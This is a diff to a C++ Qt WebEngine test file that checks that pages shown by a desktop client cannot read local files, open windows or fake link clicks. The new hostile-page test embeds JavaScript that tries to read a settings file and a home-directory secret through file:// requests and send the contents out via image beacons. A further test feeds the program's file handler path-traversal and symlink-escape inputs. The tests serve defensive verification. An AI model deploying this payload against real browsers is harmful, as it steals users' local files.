@@ -1,10 +1,14 @@
 // The link click filter in a browser the channels code does not own: a left press on a link
 // element goes to FollowLink and the browser stays; a press on bold text inside a link passes
-// through and the browser follows the link itself; no context menu reaches the page.
+// through and the browser follows the link itself; no context menu reaches the page. Pages
+// from the service are hostile as far as the browser is concerned: they read no local file,
+// open no window, go to no local address, and nothing they do themselves presses a link.
 #include "channel_fixture.h"
 #include "channels/channel_links.h"
 #include "fake_page_host.h"
+#include "local_secrets.h"
 #include "web/link_click_filter.h"
+#include "web/program_scheme.h"
 #include "web/web_pages.h"
 
 #include <QDir>
@@ -12,6 +16,8 @@
 #include <QImage>
 #include <QSignalSpy>
 #include <QTemporaryDir>
+#include <QWebEngineScript>
+#include <QWebEngineSettings>
 #include <QWebEngineView>
 #include <QtTest/QTest>
 
@@ -39,14 +45,16 @@ protected:
         ChannelTest::TearDown();
     }
 
+    // Runs in the client's own script world: pages run no script of their own.
     QVariant Evaluate(const QString& script)
     {
         QVariant result;
         bool done = false;
-        view.page()->runJavaScript(script, [&](const QVariant& value) {
-            result = value;
-            done = true;
-        });
+        view.page()->runJavaScript(
+            script, QWebEngineScript::ApplicationWorld, [&](const QVariant& value) {
+                result = value;
+                done = true;
+            });
         QTest::qWaitFor([&] { return done; }, 10000);
         return result;
     }
@@ -81,14 +89,16 @@ TEST_F(LinkFilter, LinkElementsGoToFollowLinkNestedElementsPassThrough)
         + base
         + "2.html' style='display:block;height:40px'>"
           "<b id='bold' style='display:block;height:40px'>bold</b></a>"
-          "<p id='text' style='height:40px'>text</p>"
-          "<script>window.downs=0;window.menus=0;"
-          "document.addEventListener('mousedown',function(){window.downs++;});"
-          "document.addEventListener('contextmenu',function(){window.menus++;});</script>";
+          "<p id='text' style='height:40px'>text</p>";
     QSignalSpy loaded(&view, &QWebEngineView::loadFinished);
     ShowInfoPage("links", body, &view);
     ASSERT_TRUE(loaded.wait(20000));
     const QUrl page = view.url();
+    // What the page's own handlers would see.
+    Evaluate(
+        QStringLiteral("window.downs=0;window.menus=0;"
+                       "document.addEventListener('mousedown',function(){window.downs++;});"
+                       "document.addEventListener('contextmenu',function(){window.menus++;});"));
 
     Press(QStringLiteral("plain"));
     ASSERT_TRUE(QTest::qWaitFor([&] { return !host.openedSiteLinks.isEmpty(); }, 10000));
@@ -110,6 +120,92 @@ TEST_F(LinkFilter, LinkElementsGoToFollowLinkNestedElementsPassThrough)
         [&] { return view.url().toString() == QString::fromStdString(base + "2.html"); }, 15000));
     EXPECT_EQ(host.openedSiteLinks.size(), 1) << "the nested press was not taken as a link";
     EXPECT_EQ(tipCloses, 1);
+}
+
+// A page that tries everything a page from a tampered reply could try: read the settings
+// file of the program folder and a file in the user's home, press and click its link by
+// script (at once and from a timer), open a window, go to local and data addresses. With the
+// browser as the client sets it up nothing of it runs; with page script forced on it runs and
+// still reaches nothing and opens nothing. A real press on the same link still follows it.
+TEST_F(LinkFilter, HostilePagesReadNothingAndOpenNothing)
+{
+    const test::LocalSecrets secrets;
+    ASSERT_TRUE(secrets.Ready());
+    const QString& program = secrets.program;
+    const QString& home = secrets.home;
+    ClientState().appDir = program.toStdString();
+
+    const QString site
+        = QStringLiteral("http://%1:10021").arg(QString::fromStdString(server.Host()));
+    const QString link = site + QStringLiteral("/content/html/ckzx/1.html");
+    const QString body = QStringLiteral(
+        "<a id='link' href='%1' style='display:block;height:40px'>link</a>"
+        "<iframe src='file://%3secret.txt'></iframe>"
+        "<script>"
+        "var H='%2';"
+        "function leak(what,text){var i=new Image();"
+        "i.src=H+'/leak/'+what+'?'+encodeURIComponent(text||'');document.body.appendChild(i);}"
+        "leak('ran');"
+        "function grab(path){"
+        " try{var x=new XMLHttpRequest();x.open('GET','file://'+path,false);x.send();"
+        "  leak('read',x.responseText);}catch(e){}"
+        " try{fetch('file://'+path).then(function(r){return r.text();})"
+        "  .then(function(t){leak('read',t);}).catch(function(){});}catch(e){}}"
+        "grab('%4config/config.ini');grab('%3secret.txt');"
+        "var a=document.getElementById('link');var r=a.getBoundingClientRect();"
+        "var o={bubbles:true,cancelable:true,view:window,button:0,"
+        " clientX:r.left+5,clientY:r.top+5};"
+        "function press(){a.dispatchEvent(new MouseEvent('mousedown',o));"
+        " a.dispatchEvent(new MouseEvent('mouseup',o));a.click();}"
+        "press();setTimeout(press,100);"
+        "try{window.open(H+'/popup');}catch(e){}"
+        "setTimeout(function(){location.href='file://%3secret.txt';},200);"
+        "setTimeout(function(){location.href='data:text/html,<b>data</b>';},300);"
+        "</script>")
+                             .arg(link, site, home, program);
+    server.Set("/content/html/ckzx/666.html",
+        "<html><head><meta http-equiv='refresh' content='0;url=file://" + home.toStdString()
+            + "secret.txt'></head><body>" + body.toStdString() + "</body></html>",
+        "text/html");
+    server.Set("/content/html/ckzx/1.html", "<html><body>one</body></html>", "text/html");
+
+    struct Case {
+        const char* page;
+        bool built; // a page the client builds around service text, or the service's own
+        bool scriptForced;
+    };
+    for (const Case c : {Case {"content page", false, false}, Case {"built page", true, false},
+             Case {"content page, script forced on", false, true},
+             Case {"built page, script forced on", true, true}}) {
+        SCOPED_TRACE(c.page);
+        host.openedSiteLinks.clear();
+        tipCloses = 0;
+        const int leaks = server.Requests("/leak/ran");
+        view.settings()->setAttribute(QWebEngineSettings::JavascriptEnabled, c.scriptForced);
+        QSignalSpy loaded(&view, &QWebEngineView::loadFinished);
+        if (c.built)
+            ShowInfoPage("hostile", body.toStdString(), &view);
+        else
+            view.setUrl(QUrl(site + QStringLiteral("/content/html/ckzx/666.html")));
+        ASSERT_TRUE(loaded.wait(20000));
+        const QUrl page = view.url();
+        ASSERT_FALSE(page.isLocalFile());
+        // Whatever the page does happens within its first moments; give it time to.
+        QTest::qWait(1500);
+        EXPECT_EQ(server.Requests("/leak/ran") > leaks, c.scriptForced) << "page script ran";
+        EXPECT_EQ(server.Requests("/leak/read"), 0) << "a local file was read";
+        EXPECT_EQ(server.Requests("/popup"), 0) << "a window was opened";
+        EXPECT_TRUE(host.openedSiteLinks.isEmpty()) << host.openedSiteLinks.join(' ').toStdString();
+        EXPECT_EQ(tipCloses, 0);
+        EXPECT_EQ(view.url(), page) << view.url().toString().toStdString();
+        EXPECT_EQ(Evaluate(QStringLiteral("document.getElementById('link') !== null")), true);
+
+        Press(QStringLiteral("link"));
+        ASSERT_TRUE(QTest::qWaitFor([&] { return !host.openedSiteLinks.isEmpty(); }, 10000));
+        EXPECT_EQ(host.openedSiteLinks, QStringList {link});
+        EXPECT_EQ(tipCloses, 1);
+    }
+    view.settings()->setAttribute(QWebEngineSettings::JavascriptEnabled, false);
 }
 
 TEST_F(LinkFilter, BuiltPagesReachNoLocalFileOutsideTheProgramFolder)
@@ -153,6 +249,40 @@ TEST_F(LinkFilter, BuiltPagesShowThePicturesOfAProgramFolderWithChineseInItsPath
                                          "function(i){return i.naturalWidth>0;}).length");
     EXPECT_TRUE(QTest::qWaitFor([&] { return Evaluate(shown).toInt() == 4; }, 10000))
         << Evaluate(shown).toInt() << " of the 4 pictures shown";
+}
+
+// The program's scheme serves the pictures of the images folder and nothing else of the disk.
+TEST(ProgramScheme, ServesOnlyPicturesOfTheImagesFolder)
+{
+    QTemporaryDir root;
+    ASSERT_TRUE(root.isValid());
+    const QString program = root.filePath(QStringLiteral("股票 软件"));
+    ASSERT_TRUE(QDir().mkpath(program + QStringLiteral("/images/sub")));
+    ASSERT_TRUE(QDir().mkpath(program + QStringLiteral("/config")));
+    for (const char* name : {"/images/022.jpg", "/images/logo.PNG", "/images/sub/x.jpg",
+             "/images/.hidden.jpg", "/images/notes.txt", "/config/config.ini", "/secret.jpg"}) {
+        QFile file(program + QLatin1String(name));
+        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
+        file.write("x");
+    }
+    ASSERT_TRUE(QFile::link(
+        program + QStringLiteral("/secret.jpg"), program + QStringLiteral("/images/out.jpg")));
+
+    struct Case {
+        const char* path;
+        bool served;
+    };
+    for (const Case c : {Case {"/images/022.jpg", true}, Case {"/images/logo.PNG", true},
+             Case {"/images/missing.jpg", false}, Case {"/images/sub/x.jpg", false},
+             Case {"/images/../config/config.ini", false}, Case {"/images/..%2Fsecret.jpg", false},
+             Case {"/images/.hidden.jpg", false}, Case {"/images/notes.txt", false},
+             Case {"/config/config.ini", false}, Case {"/images/out.jpg", false},
+             Case {"/images/", false}, Case {"/022.jpg", false}}) {
+        const QString file = ProgramSchemeHandler::FileFor(program, QLatin1String(c.path));
+        EXPECT_EQ(!file.isEmpty(), c.served) << c.path << " -> " << file.toStdString();
+    }
+    EXPECT_TRUE(
+        ProgramSchemeHandler::FileFor(QString(), QStringLiteral("/images/022.jpg")).isEmpty());
 }
 
 } // namespace
